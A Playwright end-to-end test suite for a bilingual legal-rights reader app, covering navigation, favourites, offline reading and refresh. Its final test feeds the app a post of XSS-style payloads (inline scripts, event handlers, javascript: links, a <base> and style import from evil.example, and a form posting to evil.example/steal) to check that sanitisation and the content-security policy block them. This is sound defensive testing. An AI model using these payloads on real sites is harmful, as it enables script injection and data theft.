/*
 * Walks through the app as a reader does: from the home tiles and chips to category lists, posts,
 * favourites and downloads, and on to refreshing, reading offline and a post full of hostile
 * markup. Tests go down the page stack with the chip and row locators and come up again with
 * `back`, and `openTab` needs the home page on top. Each test starts from reset demo data, and
 * those that need extra posts add them before the first run. Checks that something did not happen
 * follow a short pause, since a count of 0 would otherwise pass before the app had reacted.
 */
import type { Locator, Page } from '@playwright/test';
import type { DriverTestApi } from './pages/web-driver-page';
import { expect, test, completeFirstRun, demo, homeSettled, watchPageErrors } from './support';

// An action that cannot happen should fail with its own message, not the test's timeout.
test.use({ actionTimeout: 15_000 });

test.beforeEach(async () => {
  await demo.reset();
});

/**
 * `hasText` matches any part of the text, so the ` >` after the title pins its end: a tile whose
 * title merely starts with the same words is not matched.
 */
const tile = (page: Page, title: string) =>
  page.getByTestId('dashboard-tile').filter({ has: page.locator('.kv-tile-title', { hasText: `${title} >` }) });
/**
 * A label can match more than one chip, and a click on several matches fails in Playwright's
 * strict mode; that is why some callers add `.first()`.
 */
const chip = (page: Page, label: string) => page.locator('.kv-chip', { hasText: label });
/** The page on top of the stack: IonNav keeps the pages beneath in the DOM. */
const top = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden)').last();

/** Scrolls the home body back up: the bottom bar hides while the user scrolls down. */
async function openTab(page: Page, tab: 'favourites' | 'downloads') {
  // A duration of 0 jumps without animation. The viewport check below then waits for the bar to
  // come back before its tab is clicked.
  await page.locator('ion-content.dashboard-body').evaluate((el) => (el as HTMLIonContentElement).scrollToTop(0));
  await expect(page.getByTestId(`tab-${tab}`)).toBeInViewport();
  await page.getByTestId(`tab-${tab}`).click();
}

/**
 * Limited to the top page, because pages kept beneath can have a back button of their own, and the
 * click needs exactly one match.
 */
async function back(page: Page) {
  await top(page).getByRole('button', { name: 'back', exact: true }).click();
}

test('home tiles and each chip rule open the right page', async ({ page }) => {
  const errors = watchPageErrors(page);
  await completeFirstRun(page, 'en');

  await expect(page.getByText('Need legal help?')).toBeVisible();
  await expect(tile(page, 'Know Your Rights')).toBeVisible();
  // The legal service tile and introduction chips are not shown.
  await expect(tile(page, 'Free Legal Service')).toHaveCount(0);
  await expect(page.locator('.kv-chip', { hasText: 'Introduction' })).toHaveCount(0);

  // `list` is the test id of the list that must be drawn and `strip` whether the sub-category
  // strip is shown. Publications have sub-categories too, yet expect no strip.
  const cases = [
    { name: 'no sub-categories: category page', label: 'Constitutional Law and the Supreme Court', list: 'post-list', strip: false },
    { name: 'sub-categories: category page with the strip', label: 'Rights of Women and Children', list: 'post-list', strip: true },
    { name: 'publications despite sub-categories', label: 'Publications', list: 'publication-list', strip: false },
    { name: 'download without sub-categories', label: 'Download Booklets', list: 'publication-list', strip: false },
  ];
  for (const c of cases) {
    await test.step(c.name, async () => {
      await chip(page, c.label).first().click();
      const opened = page.locator('.kv-category');
      await expect(opened.locator('h1')).toHaveText(c.label);
      // Looks at the first child of the list, so a list that is there but empty fails.
      await expect(opened.getByTestId(c.list).locator(':scope > *').first()).toBeVisible();
      await expect(opened.getByTestId('subcategory-strip')).toHaveCount(c.strip ? 1 : 0);
      await back(page);
      // Waits until the page is gone; otherwise the next round's `.kv-category` could still match
      // the page just left.
      await expect(opened).toHaveCount(0);
    });
  }

  await test.step('voice over and form chips open nothing', async () => {
    for (const label of ['Radio Voice Over Programmes', 'Sample Complaint Forms']) {
      await chip(page, label).click();
      // Nothing will appear to wait for, so the pause gives a page opened by mistake time to show.
      await page.waitForTimeout(500);
      await expect(page.locator('.kv-category, .kv-single')).toHaveCount(0);
    }
  });

  await test.step('a category tile header opens the first post of its first category', async () => {
    await tile(page, 'Know Your Rights').locator('.kv-tile-header').click();
    await expect(page.locator('.kv-single h1')).toHaveText('Fundamental Rights in the Constitution: An Overview');
    await back(page);
  });

  await test.step('the pro-bono card shows the lawyers page in a sandboxed frame', async () => {
    await page.getByTestId('probono-card').click();
    const frame = page.locator('.kv-single').getByTestId('html-content').locator('iframe');
    await expect(frame).toHaveAttribute('src', `${demo.url}/pro-bono-lawyers/?mobile=1`);
    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/);
    await back(page);
  });
  expect(errors).toEqual([]);
});

/** The count of `rows` once it holds for longer than the page's idle wait. */
async function settledCount(rows: Locator): Promise<number> {
  // Returns once two counts 700 ms apart agree, longer than the half second the rest of a list may
  // take. Counts of 30, 42 and 42 give 42 after two waits. A list that stays empty gives 0, so
  // callers wait for a first row beforehand. The loop has no limit of its own; a count that keeps
  // changing runs into the test's timeout.
  let count = await rows.count();
  for (;;) {
    await rows.page().waitForTimeout(700);
    const again = await rows.count();
    if (again === count) return count;
    count = again;
  }
}

test('a category filtered by one sub-category and back to all', async ({ page }) => {
  await completeFirstRun(page, 'en');
  await chip(page, 'Rights of Women and Children').click();
  const opened = page.locator('.kv-category');
  const rows = opened.getByTestId('post-row');
  const strip = opened.getByTestId('subcategory-strip');
  // Looked up anew on each use, so it follows the selection. Two checked buttons at once would
  // fail the text checks, which need a single match.
  const checked = strip.locator('button', { has: page.locator('.kv-check') });

  await expect(checked).toHaveText('All');
  await expect(rows.first()).toBeVisible();
  // The first screen of rows comes first and the rest once the page is idle (half a second at
  // most): the whole list is what stays.
  const allCount = await settledCount(rows);

  await strip.getByRole('button', { name: 'Rights of Children' }).click();
  await expect(checked).toHaveText('Rights of Children');
  await expect(rows.filter({ hasText: 'Why and How to Register a Birth' })).toHaveCount(1);
  await expect(rows.filter({ hasText: 'Protection from Sexual Harassment at Work' })).toHaveCount(0);
  // This count is read once, without retrying. It has to follow the checks above, which wait until
  // the filtered rows are in place.
  expect(await rows.count()).toBeLessThan(allCount);

  await strip.getByRole('button', { name: 'All' }).click();
  await expect(checked).toHaveText('All');
  await expect(rows).toHaveCount(allCount);
});

test('a long list draws its rows as the reader scrolls, and loses none', async ({ page }) => {
  // Gives ids 991000 to 991044 and titles numbered 1 to 45, all in category 102, the one opened
  // below. They are added before the first run so that the app already has them when the list
  // opens.
  const extra = Array.from({ length: 45 }, (_, i) => ({
    id: 991000 + i,
    title: `लामो सूची ${i + 1}`,
    title_en: `Long list post ${i + 1}`,
    post_modified: '2025-01-01 00:00:00',
    thumbnail: '',
    order: 100 + i,
    content: '<p>x</p>',
    content_en: '<p>x</p>',
    short_content: '',
    short_content_en: '',
    date: '२०८१-०१-०१',
    date_en: '2025-01-01',
    categories: [102],
  }));
  await demo.addPosts(extra);
  await completeFirstRun(page, 'en');
  await chip(page, 'Constitutional Law and the Supreme Court').click();
  const rows = page.locator('.kv-category').getByTestId('post-row');
  // Exactly 30 rows are drawn before any scrolling, though the list holds more.
  await expect(rows).toHaveCount(30);
  // Stops early at 75 rows, the first 30 plus the 45 added. The number of the category's own posts
  // is not known here, so five scrolls to the bottom are the upper limit, each followed by time to
  // draw more rows.
  for (let i = 0; i < 5 && (await rows.count()) < 30 + 45; i++) {
    await page.locator('.kv-category ion-content').evaluate((el) => (el as HTMLIonContentElement).scrollToBottom(0));
    await page.waitForTimeout(300);
  }
  const total = await rows.count();
  // More than 45 means that posts of the category's own are listed beside the added ones.
  expect(total).toBeGreaterThan(45);
  // The anchors make the pattern match the row's whole text, so the last added post must be there
  // exactly once. The next check would catch a row lost or drawn twice among the others.
  await expect(rows.filter({ hasText: /^Long list post 45$/ })).toHaveCount(1);
  await expect(rows.filter({ hasText: 'Long list post' })).toHaveCount(45);
});

test('a post starred is in the favourites tab, and gone once unstarred', async ({ page }) => {
  await completeFirstRun(page, 'en');
  const title = 'What Is a Writ Petition?';
  await chip(page, 'Constitutional Law and the Supreme Court').click();
  await page.getByTestId('post-row').filter({ hasText: title }).click();
  // A locator is resolved at each use, so this one also finds the button when the post is opened
  // again from the favourites.
  const star = page.locator('.kv-single').getByTestId('favourite-button');
  await expect(star).toHaveAttribute('data-active', 'false');
  await star.click();
  await expect(star).toHaveAttribute('data-active', 'true');
  // Two steps, from the post to the category and from there to home, where `openTab` finds the
  // body it scrolls.
  await back(page);
  await back(page);

  await openTab(page, 'favourites');
  const favourites = page.locator('.kv-category');
  await expect(favourites.locator('h1')).toHaveText('Favourites');
  await favourites.getByTestId('post-row').filter({ hasText: title }).click();
  await expect(star).toHaveAttribute('data-active', 'true');
  await star.click();
  await expect(star).toHaveAttribute('data-active', 'false');
  await back(page);
  // The open list keeps its row until it is opened again.
  await expect(favourites.getByTestId('post-row')).toHaveCount(1);
  await back(page);

  await openTab(page, 'favourites');
  await expect(page.locator('.kv-category h1')).toHaveText('Favourites');
  // The count is also 0 before the rows are drawn, so a post still marked gets time to show up.
  await page.waitForTimeout(300);
  await expect(page.locator('.kv-category').getByTestId('post-row')).toHaveCount(0);
});

test('the about-app page in Nepali', async ({ page }) => {
  await completeFirstRun(page, 'ne');
  await expect(tile(page, 'आफ्नो अधिकार जानौं')).toBeVisible();
  await page.getByRole('button', { name: 'मेनु', exact: true }).first().click();
  await page.getByText('एपको बारेमा').first().click();
  const about = page.locator('.kv-single');
  await expect(about.locator('h1')).toHaveText('एपको बारेमा');
  await expect(about.getByTestId('html-content')).toBeAttached();
  // The content sits in a shadow root, which the element's own `textContent` leaves out. Without a
  // root the empty string makes the next check fail with a readable message.
  const text = await about.getByTestId('html-content').evaluate((el) => el.shadowRoot?.textContent ?? '');
  expect(text).toContain('कल्भोरा नेपाली र अंग्रेजी');
  // Dashboard pages show no header image.
  await expect(about.locator('img.kv-single-image')).toHaveCount(0);
});

test('refresh shows its two messages; a failed refresh says so and keeps the tiles', async ({ page }) => {
  await completeFirstRun(page, 'en');
  const refresh = page.getByTestId('bottom-bar').getByRole('button', { name: 'Refresh' });
  await refresh.click();
  await expect(page.locator('ion-toast').filter({ hasText: 'Downloading…' }).first()).toBeAttached();
  await expect(page.locator('ion-toast').filter({ hasText: 'Download complete' })).toBeAttached({ timeout: 30_000 });
  await expect(tile(page, 'Know Your Rights')).toBeVisible();

  // Each part starts once the messages of the one before are gone.
  const noMessages = () => expect(page.locator('ion-toast')).toHaveCount(0, { timeout: 15_000 });
  // A `Download complete` message left from the first refresh would satisfy the next wait for the
  // same text at once.
  await noMessages();

  // A second press while a refresh is going joins it: the posts are fetched once.
  const postRequests: string[] = [];
  // Registered after the first refresh has ended, so the list holds only requests made from here
  // on.
  page.on('request', (r) => {
    if (r.method() === 'GET' && r.url().includes('/api/sync/posts.php')) postRequests.push(r.url());
  });
  // The two-second delay keeps the refresh going while the second press comes 300 ms after the
  // first; without it the first could be over and the second press would rightly start its own.
  await demo.fault({ path: '/api/sync/posts.php', delayMs: 2000, times: 1 });
  await refresh.click();
  await page.waitForTimeout(300);
  await refresh.click();
  await expect(page.locator('ion-toast').filter({ hasText: 'Download complete' })).toBeAttached({ timeout: 30_000 });
  // Leaves time for a second fetch that starts only after the first has finished, which the count
  // below would then show.
  await page.waitForTimeout(500);
  expect(postRequests).toHaveLength(1);
  await noMessages();

  await demo.fault({ path: '/api/sync/posts.php', status: 500 });
  await refresh.click();
  await expect(page.locator('ion-toast').filter({ hasText: 'could not be downloaded' })).toBeAttached({ timeout: 30_000 });
  // A failed refresh must leave the stored posts alone: the tiles, and below them a category's
  // list, still have something to draw.
  await expect(tile(page, 'Know Your Rights')).toBeVisible();
  await chip(page, 'Constitutional Law and the Supreme Court').click();
  await expect(page.getByTestId('post-row').first()).toBeVisible();
});

test('with the network off, home, a category, a post, favourites and downloads still read', async ({
  page: first,
  context,
}) => {
  await completeFirstRun(first, 'en');
  const title = 'What Is a Writ Petition?';
  const category = 'Constitutional Law and the Supreme Court';
  const booklet = 'Free Legal Aid Handbook';
  // Online: a favourite is marked.
  await chip(first, category).click();
  await first.getByTestId('post-row').filter({ hasText: title }).click();
  await first.locator('.kv-single').getByTestId('favourite-button').click();
  // `ready` resolves once the page has an active service worker, so the page is not closed while
  // the worker is still installing.
  await first.evaluate(async () => {
    await navigator.serviceWorker.ready;
  });
  await first.close();

  // A publication downloaded before: its file kept and its path recorded, as the download
  // flow does, here through the driver's test page (the database has one owner at a time).
  const driver = await context.newPage();
  await driver.goto('/e2e/pages/web-driver.html');
  await expect(driver.locator('#state')).toHaveText('ready');
  // Stores a small file, writes its path into the row with the booklet's English title and returns
  // the number of rows changed. Anything but 1 means the title matched no row or several, and the
  // downloads check at the end would prove nothing. The database is closed before the app's page
  // opens it.
  const changed = await driver.evaluate(async (booklet) => {
    const api = (window as unknown as { __driverTest: DriverTestApi }).__driverTest;
    await api.open('kalvorax_new');
    const { path } = await api.saveAndRead('%PDF-1.4\n% a booklet\n');
    const { changes } = await api.run('UPDATE post SET download_path = ? WHERE title_en = ?', [path, booklet]);
    await api.close();
    return changes;
  }, booklet);
  expect(changed).toBe(1);
  await driver.close();

  const page = await context.newPage();
  const errors = watchPageErrors(page);
  await page.goto('/');
  await homeSettled(page);
  // The network goes only after home has settled, so this covers moving about in a running app,
  // not starting it offline.
  await context.setOffline(true);
  expect(await page.evaluate(() => navigator.onLine)).toBe(false);
  await expect(tile(page, 'Know Your Rights')).toBeVisible();
  await chip(page, 'Rights of Women and Children').click();
  await expect(page.locator('.kv-category').getByTestId('post-row').first()).toBeVisible();
  await back(page);

  await chip(page, category).click();
  await page.getByTestId('post-row').filter({ hasText: 'Habeas Corpus' }).first().click();
  const content = page.locator('.kv-single').getByTestId('html-content');
  // An empty holder would also be attached; more than 100 characters in the shadow root show that
  // the text itself was drawn.
  await expect.poll(() => content.evaluate((el) => el.shadowRoot?.textContent?.length ?? 0)).toBeGreaterThan(100);
  // A store write runs offline too.
  const star = page.locator('.kv-single').getByTestId('favourite-button');
  await star.click();
  await expect(star).toHaveAttribute('data-active', 'true');
  await back(page);
  await back(page);

  await openTab(page, 'favourites');
  // One favourite was marked online and the other offline, on two different posts.
  await expect(page.locator('.kv-category').getByTestId('post-row')).toHaveCount(2);
  await back(page);
  await openTab(page, 'downloads');
  await expect(page.locator('.kv-category h1')).toHaveText('Downloads');
  // An array asks for exactly as many rows as it has entries, so the booklet must be the only
  // download.
  await expect(page.locator('.kv-category').getByTestId('publication-row')).toHaveText([new RegExp(booklet)]);
  expect(errors).toEqual([]);
});

test('the bottom bar hides on scrolling down and comes back on scrolling up', async ({ page }) => {
  await completeFirstRun(page, 'en');
  const bar = page.getByTestId('bottom-bar');
  const content = page.locator('ion-content.dashboard-body');
  // Rounded to whole pixels, so that fractions of a pixel do not make two equal positions differ.
  const barTop = () => bar.evaluate((el) => Math.round(el.getBoundingClientRect().top));
  // The bar may still be settling from its entry animation.
  let shown = await barTop();
  // The left `shown` is read before the assignment on the right, so each poll compares the last
  // position with a new one and keeps the new. Positions 700, 690, 690 give false, then true, and
  // `shown` ends as the resting place, 690.
  await expect.poll(async () => shown === (shown = await barTop())).toBe(true);
  // `ion-content` scrolls an inner element, so that one has to be fetched and scrolled instead of
  // the host.
  await content.evaluate(async (el) => {
    const scroller = await (el as HTMLIonContentElement).getScrollElement();
    scroller.scrollBy(0, 300);
  });
  await expect.poll(barTop).toBeGreaterThan(shown);
  // Goes up by 100 after 300 down, so the page is still about 200 from the top: the direction of
  // the scroll brings the bar back, not reaching the top.
  await content.evaluate(async (el) => {
    const scroller = await (el as HTMLIonContentElement).getScrollElement();
    scroller.scrollBy(0, -100);
  });
  await expect.poll(barTop).toBe(shown);
});

const HOSTILE_ID = 990001;
/** The frame probe from the app's own origin, and from another (localhost is another host). */
const probe = (origin: string) => `${origin}/e2e/pages/frame-probe.html`;
/**
 * Depends on a base URL at 127.0.0.1. With another host the replacement changes nothing, and both
 * probes would have the same origin.
 */
const otherOrigin = (appOrigin: string) => appOrigin.replace('127.0.0.1', 'localhost');
/**
 * Each piece tries a different way out and leaves its own trace: a value in `__pwned` naming the
 * route, a request to evil.example, or a `via` parameter on the demo address. A failing check
 * therefore tells which piece got through. The language in the first paragraph's id shows which of
 * the two contents was drawn.
 */
const hostileHtml = (lang: string, appOrigin: string) =>
  [
    `<p id="hostile-${lang}">Hostile ${lang}</p>`,
    '<script>window.__pwned = "script"</script>',
    '<img src="/nope.png" onerror="window.__pwned = \'onerror\'">',
    '<svg><script>window.__pwned = "svg"</script><circle r="5" onload="window.__pwned=\'svgload\'"/></svg>',
    '<a id="js-link" href="javascript:window.__pwned=\'link\'">tap me</a>',
    '<a id="data-link" href="data:text/html,<script>alert(1)</script>">data link</a>',
    `<a id="top-link" href="${demo.url}/?via=top-link" target="_top">top link</a>`,
    '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>',
    '<iframe src="http://example.com/embed"></iframe>',
    '<table><tr><td>wide</td><td>table</td></tr></table>',
    '<base href="https://evil.example/">',
    '<style>@import url("https://evil.example/sheet.css"); p { color: #222; }</style>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
    '<form action="https://evil.example/steal" method="post" target="_top"><input name="q" value="x"><button id="form-send">send</button></form>',
    `<img id="map-image" usemap="#hostile-map" width="300" height="40" src="${demo.url}/wp-content/uploads/2023/05/law_icon.png">`,
    `<map name="hostile-map"><area shape="rect" coords="0,0,300,40" href="${demo.url}/?via=area"><area href="javascript:window.__pwned='area'" shape="default"></map>`,
    `<svg width="200" height="24"><a id="svg-link" href="${demo.url}/?via=svg"><text x="0" y="16">svg link</text></a></svg>`,
    `<svg width="200" height="24"><a id="svg-js" href="javascript:window.__pwned='svg-link'"><text x="0" y="16">svg js</text></a></svg>`,
    `<iframe id="same-origin-frame" src="${probe(appOrigin)}"></iframe>`,
    `<iframe id="other-origin-frame" src="${probe(otherOrigin(appOrigin))}"></iframe>`,
  ].join('\n');

/**
 * `probe` is the origin the frame saw for itself, and `attempts` maps each thing it tried to the
 * outcome.
 */
type ProbeReport = { probe: string; scripts: string; attempts: Record<string, string> };

// Title and content come from separate fields for each language, so both have to go through the
// same checks.
for (const lang of ['en', 'ne'] as const) {
  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL, cspViolations }) => {
    const appOrigin = new URL(baseURL!).origin;
    const post = (lang: string) => hostileHtml(lang, appOrigin);
    await demo.addPosts([
      {
        id: HOSTILE_ID,
        title: 'शत्रुतापूर्ण पोस्ट',
        title_en: 'Hostile Post',
        post_modified: '2025-01-01 00:00:00',
        thumbnail: '',
        order: 0,
        content: post('ne'),
        content_en: post('en'),
        short_content: '',
        short_content_en: '',
        date: '२०८१-०१-०१',
        date_en: '2025-01-01',
        categories: [102],
      },
    ]);
    const errors = watchPageErrors(page);
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const popups: string[] = [];
    page.on('popup', (p) => popups.push(p.url()));
    // Requests that left for evil.example; one the policy refused never left.
    const evil: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('evil.example')) evil.push(r.url());
    });
    page.on('requestfailed', (r) => {
      // Chromium's reason for a load the policy refused.
      if (r.failure()?.errorText === 'csp') evil.splice(evil.indexOf(r.url()), 1);
    });
    // What the frame probes report back.
    await page.addInitScript(() => {
      const reports: unknown[] = [];
      (window as unknown as { __probes: unknown[] }).__probes = reports;
      window.addEventListener('message', (event) => {
        if ((event.data as { probe?: string })?.probe !== undefined) reports.push(event.data);
      });
    });
    await completeFirstRun(page, lang);
    // Opening a category or a post leaves the address as it is, so after all the clicks it must
    // still equal this one.
    const home = page.url();
    await chip(page, lang === 'en' ? 'Constitutional Law and the Supreme Court' : 'संवैधानिक कानुन र सर्वोच्च अदालत').first().click();
    await page.getByTestId('post-row').filter({ hasText: lang === 'en' ? 'Hostile Post' : 'शत्रुतापूर्ण पोस्ट' }).click();
    const content = page.locator('.kv-single').getByTestId('html-content');
    await expect(content.locator(`#hostile-${lang}`)).toBeVisible();
    // Of these five only `#top-link` may open a tab. The other clicks must leave no trace in the
    // checks below.
    for (const id of ['#js-link', '#data-link', '#top-link', '#form-send', '#svg-js']) await content.locator(id).click();
    // The image map: a tap on the image lands on its area. Links of every kind open outside
    // the app, through the launcher (a new tab in a browser), whatever their target says.
    await content.locator('#map-image').click({ position: { x: 20, y: 20 } });
    await content.locator('#svg-link').click();
    const probes = () => page.evaluate(() => (window as unknown as { __probes: ProbeReport[] }).__probes);
    // Both frames must have reported before their results are read; the pause after it lets a late
    // pop-up, request or navigation show up before the checks that expect none.
    await expect.poll(async () => (await probes()).length).toBe(2);
    await page.waitForTimeout(1000);

    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    expect(page.url()).toBe(home);
    // Listed in the order of the clicks: the link, the image map's area, then the SVG link.
    expect(popups).toEqual([`${demo.url}/?via=top-link`, `${demo.url}/?via=area`, `${demo.url}/?via=svg`]);
    expect(evil).toEqual([]);
    // The policy, not only the sanitizer, stopped the post's style sheet from elsewhere. It
    // also refuses the handlers and the <base> while the sanitizer parses the post (its parse
    // document inherits the policy), before they are dropped; nothing else was blocked.
    const blocked = cspViolations.take(/^(style-src(-elem)?|script-src-attr|base-uri) blocked/);
    expect(blocked.filter((v) => v.includes('https://evil.example/sheet.css'))).toHaveLength(1);
    // A form may stay as long as it has no `action`, and no button may bring one back through
    // `formaction`.
    await expect(content.locator('script, base, meta, form[action], [formaction]')).toHaveCount(0);
    await expect(content.locator('.kv-table-scroll table')).toHaveCount(1);
    // Both probe frames ran their scripts (players need them); from the app's own origin the
    // frame runs in an opaque origin. Neither reached the app, its storage, a pop-up or the top.
    await expect(content.locator('iframe')).toHaveCount(2);
    await expect(content.locator('#same-origin-frame')).toHaveAttribute('sandbox', 'allow-scripts allow-presentation');
    // Keyed by origin. A sandbox without `allow-same-origin` gives the frame an opaque origin,
    // which is written as the string `null`; the frame from the other host reports its real
    // origin.
    const reports = new Map((await probes()).map((r) => [r.probe, r]));
    const own = reports.get('null');
    const other = reports.get(otherOrigin(appOrigin));
    // A probe that did not report is undefined here and fails the match, so silence does not count
    // as blocked.
    for (const report of [own, other]) {
      expect(report?.attempts).toMatchObject({ parent: /^blocked/, popup: 'refused', top: /^blocked/ });
    }
    // Even the app's own storage is out of reach of a frame from the app's origin.
    expect(own?.attempts.storage).toMatch(/^blocked/);
    expect(dialogs).toEqual([]);
    expect(errors).toEqual([]);
  });
}
